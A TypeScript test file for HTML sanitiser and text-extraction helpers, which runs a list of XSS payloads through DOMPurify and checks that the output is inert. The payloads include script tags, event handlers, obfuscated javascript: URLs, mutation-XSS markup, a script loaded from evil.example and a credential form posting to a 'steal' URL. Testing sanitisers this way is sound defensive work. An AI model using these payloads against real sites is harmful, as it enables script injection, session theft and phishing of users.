/*
 * Feeds hostile and ordinary markup through the HTML helpers, then judges the output by parsing it
 * again with the browser's own parser. The sanitiser tests look at the resulting elements,
 * attributes and styles, and compare exact strings only where the output is short. All of them
 * share the small result cache inside the helper module, so the test that counts sanitiser calls
 * needs markup no earlier test has used. The plain-text tests expect entities to be decoded twice
 * and the result cut at 130 characters.
 */
import DOMPurify from 'dompurify';
import { htmlToText, sanitizeAhead, sanitizeHtml } from './html';

/**
 * Entries with "data-src" matter because `dataSrcToSrc` rewrites the raw text before sanitising:
 * `<img data-src="javascript:alert(1)">` reaches DOMPurify as an image with a script URL in "src".
 * The replacement is purely textual, so it touches `p` and `a` elements as well.
 */
const payloads = [
  '<script>window.__xss=1</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<img src=x onerror="window.__xss=1">',
  '<IMG SRC=x OnErRoR=alert(1)>',
  '<img src="javascript:alert(1)">',
  '<img data-src="javascript:alert(1)">',
  '<img src=x data-src="x" onerror=alert(1)>',
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">x</text></a></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><set attributeName="href" to="javascript:alert(1)"/></svg>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href=" javascript:alert(1)">x</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  '<a href="&#x6A;avascript&colon;alert(1)">x</a>',
  '<a href="java&#x09;script:alert(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="javascript:alert(1)">',
  '<div style="width: expression(alert(1))">x</div>',
  '<style>@import "javascript:alert(1)"; body{display:none}</style>',
  '<form action="javascript:alert(1)"><button>x</button></form>',
  '<form><button formaction="javascript:alert(1)">x</button></form>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<body onload=alert(1)>',
  '<details open ontoggle=alert(1)>',
  '<input autofocus onfocus=alert(1)>',
  '<video><source onerror=alert(1)></video>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
  '<base href="javascript:alert(1)//">',
  '<link rel="import" href="data:text/html,<script>alert(1)</script>">',
  '<p data-src="javascript:alert(1)">x</p>',
  '<a data-src="javascript:alert(1)">x</a>',
];

/**
 * Names are lower case because the check lowers each attribute name before looking it up here.
 */
const URL_ATTRIBUTES = ['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'srcdoc'];

/**
 * Parses the string again instead of searching it, since what counts is the tree a browser builds
 * from it. A document made by DOMParser runs no scripts, so even a failing payload stays inert
 * here.
 */
function assertInert(html: string) {
  const doc = new DOMParser().parseFromString(html, 'text/html');
  expect(
    doc.querySelectorAll('script, iframe, object, embed, style, meta, base, link'),
  ).toHaveLength(0);
  // "*" also matches the html and body elements the parser adds, so attributes that land on those
  // are checked too.
  for (const element of Array.from(doc.querySelectorAll('*'))) {
    for (const attr of Array.from(element.attributes)) {
      // Tests the "on" prefix rather than a list of events, so a handler for a little-known event
      // fails as well.
      expect(attr.name.toLowerCase().startsWith('on'), `${attr.name} on ${element.tagName}`).toBe(
        false,
      );
      if (URL_ATTRIBUTES.includes(attr.name.toLowerCase())) {
        // Browsers ignore whitespace and control characters inside a URL scheme.
        const value = [...attr.value]
          .filter((c) => c.charCodeAt(0) > 0x20)
          .join('')
          .toLowerCase();
        // The parser has already decoded entities, and the filter has dropped everything up to
        // 0x20. "java&#x09;script:alert(1)" is therefore compared as "javascript:alert(1)".
        expect(value.startsWith('javascript:'), `${attr.name}=${attr.value}`).toBe(false);
        expect(value.startsWith('data:text/html'), `${attr.name}=${attr.value}`).toBe(false);
      }
    }
  }
}

describe('sanitizeHtml', () => {
  it.each(payloads)('leaves nothing that runs: %s', (payload) => {
    assertInert(sanitizeHtml(payload));
    // The option is part of the cache key, so this call cannot be answered with the result of the
    // line above.
    assertInert(sanitizeHtml(payload, { dataSrcToSrc: true }));
  });

  it('keeps images and ordinary markup', () => {
    const doc = new DOMParser().parseFromString(
      sanitizeHtml('<p><b>x</b><img src="/a.png"></p>'),
      'text/html',
    );
    expect(doc.querySelector('p > b')?.textContent).toBe('x');
    expect(doc.querySelector('p > img')?.getAttribute('src')).toBe('/a.png');
  });

  it('gives a lazily loaded image its source when asked', () => {
    const html = '<img data-src="/storage/uploads/a.png" alt="نمونه">';
    const doc = new DOMParser().parseFromString(
      sanitizeHtml(html, { dataSrcToSrc: true }),
      'text/html',
    );
    expect(doc.querySelector('img')?.getAttribute('src')).toBe('/storage/uploads/a.png');
    // Without the option "data-src" stays as it is and no "src" appears, so `getAttribute` gives
    // null rather than an empty string.
    expect(
      new DOMParser()
        .parseFromString(sanitizeHtml(html), 'text/html')
        .querySelector('img')
        ?.getAttribute('src'),
    ).toBeNull();
  });

  // Each row pairs a style with one harmless property that must survive, which shows that
  // declarations are removed singly and not the whole attribute. In the fourth row the CSS text is
  // `posit\ion`, an escape that the style parser reads as "position"; matching on the raw text
  // would miss it.
  it.each([
    ['position:fixed;inset:0;z-index:2147483647;background:#fff', 'background'],
    ['position: absolute; top: 0; left: 0; right: 0; bottom: 0; color: red', 'color'],
    ['POSITION:FIXED;Z-INDEX:9;font-weight:bold', 'font-weight'],
    ['posit\\ion:fixed;inset-inline-start:0;inset-block:0;text-align:center', 'text-align'],
    ['transform:translateY(-500px);translate:0 -500px;rotate:1deg;scale:3;color:blue', 'color'],
    ['offset-path:path("M0 0");margin:4px', 'margin'],
  ])('keeps its box where it is: %s', (style, kept) => {
    // The attribute is in single quotes because the offset-path row contains double quotes.
    const doc = new DOMParser().parseFromString(
      sanitizeHtml(`<div style='${style}'>x</div>`),
      'text/html',
    );
    const div = doc.querySelector('div')!;
    expect(div.textContent).toBe('x');
    // These are the names the style parser stored, which may be longhands: "inset" can come back
    // as top, right, bottom and left, so the pattern below covers both forms.
    const names = Array.from(div.style).map((name) => name.toLowerCase());
    expect(
      names.filter((name) =>
        /^(position|z-index|top|right|bottom|left|inset.*|transform|translate|rotate|scale|offset.*)$/.test(
          name,
        ),
      ),
    ).toEqual([]);
    expect(div.style.getPropertyValue(kept)).not.toBe('');
  });

  // The hook removes the attribute once no declaration is left; otherwise the output would carry
  // an empty `style`.
  it('drops a style left with nothing in it', () => {
    expect(sanitizeHtml('<p style="position:fixed">x</p>')).toBe('<p>x</p>');
  });

  // The rows cover a whole form, controls standing outside any form, a button with its own target,
  // and form attributes on a plain link.
  it.each([
    '<form action="http://elsewhere.example/steal" method="post"><input type="password" name="p"><button>ورود</button></form>',
    '<div><input name="u" form="f"><select name="s"><option>الف</option></select><textarea name="t">متن</textarea></div>',
    '<p><button formaction="http://elsewhere.example/">ورود</button></p>',
    '<a href="/x" form="f" action="http://elsewhere.example/">x</a>',
  ])('keeps no form or form control: %s', (html) => {
    const doc = new DOMParser().parseFromString(sanitizeHtml(html), 'text/html');
    expect(doc.querySelectorAll('form, input, button, select, option, textarea')).toHaveLength(0);
    // Tags and attributes are forbidden by separate lists. The link in the last row may stay, so
    // only this query can catch its leftover attributes.
    expect(doc.querySelectorAll('[action], [formaction], [form]')).toHaveLength(0);
  });

  // DOMPurify keeps the children of a forbidden tag by default, so the label moves up through both
  // the button and the form.
  it('keeps the text of what it drops', () => {
    expect(sanitizeHtml('<form><button>ورود</button></form>')).toBe('ورود');
  });

  it.each([[null], [undefined], [''], [42]])('gives "" for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('');
  });

  // The spy still calls the real sanitiser and only counts. The same text with and without the
  // option makes two cache entries, hence two calls; the two draws afterwards must leave the count
  // at 2.
  it('sanitises ahead once; drawing then reuses the result, kept apart by options', async () => {
    const purify = vi.spyOn(DOMPurify, 'sanitize');
    const html = '<p onclick="x()"><img data-src="/b.png"></p>';
    await sanitizeAhead([[html], [html, { dataSrcToSrc: true }]]);
    expect(purify).toHaveBeenCalledTimes(2);
    expect(sanitizeHtml(html)).toBe('<p><img data-src="/b.png"></p>');
    expect(sanitizeHtml(html, { dataSrcToSrc: true })).toBe('<p><img src="/b.png"></p>');
    expect(purify).toHaveBeenCalledTimes(2);
    purify.mockRestore();
  });
});

describe('htmlToText', () => {
  // Expected values follow two rounds of decoding: `&amp;amp;` becomes `&amp;` and then `&`.
  // Likewise `&lt;b&gt;` becomes a real tag in the second round and vanishes, while
  // `&amp;lt;b&amp;gt;` ends as the visible text `<b>`.
  it.each([
    ['<p>قرارداد <b>اجاره</b></p>', 'قرارداد اجاره'],
    ['<p>a &amp;amp; b</p>', 'a & b'],
    ['<p>&amp;lt;b&amp;gt; &amp;quot;</p>', '<b> "'],
    ['<p>&lt;b&gt;پررنگ&lt;/b&gt; متن</p>', 'پررنگ متن'],
    ['', ''],
    [null, ''],
  ])('%s → %s', (html, text) => {
    expect(htmlToText(html)).toBe(text);
  });

  it('cuts a long text to its first 130 characters', () => {
    // Three letters 50 times plus 50 more make 200, so the cut at 130 falls inside the Persian
    // part, one letter into its 44th repeat.
    const long = 'الف'.repeat(50) + 'b'.repeat(50);
    expect(long).toHaveLength(200);
    expect(htmlToText(`<p>${long}</p>`)).toBe(long.slice(0, 130));
  });

  it('keeps a short text whole', () => {
    expect(htmlToText('<div>کوتاه</div>')).toBe('کوتاه');
  });

  // These inputs hold what a shortcut around the second parse could get wrong: leading white
  // space, carriage returns, a null character, named entities, comments and a title. The `%j` in
  // the name prints control characters as escapes.
  it.each([
    '<p>متن ساده بدون نشانه</p>',
    '<p> فاصله در آغاز</p>',
    '<p>\tبا تب</p>',
    '<p>a&amp;amp;b</p>',
    '<p>&lt;i&gt;کج&lt;/i&gt;</p>',
    '<p>سطر\r\nدوم</p>',
    '<p>a&#13;b</p>',
    '<p>x&#0;y</p>',
    '<p>پایان با فاصله </p>\n',
    '<p>قرارداد &amp;laquo;قابل ویرایش&amp;raquo; &amp;ndash; تنظیم&amp;zwnj;شده.</p>',
    '<div>&lt;strong&gt;قرارداد&lt;/strong&gt; همراه با راهنمای تکمیل&amp;nbsp;بندها.</div>',
    '<p>&amp;lt;!-- نظر --&amp;gt;متن &amp;AMP; &amp;#13;</p>',
    '<p>&lt;title&gt;سر&lt;/title&gt;متن</p>',
  ])('%j reads as when its text is always parsed twice', (html) => {
    const parser = new DOMParser();
    const body = parser.parseFromString(html, 'text/html').body.textContent ?? '';
    // Reads the whole document, not just the body: in the title row the second parse moves the
    // title into the head, and its text still has to count.
    const twice = parser.parseFromString(body, 'text/html').documentElement.textContent ?? '';
    expect(htmlToText(html)).toBe(twice.slice(0, 130));
  });
});
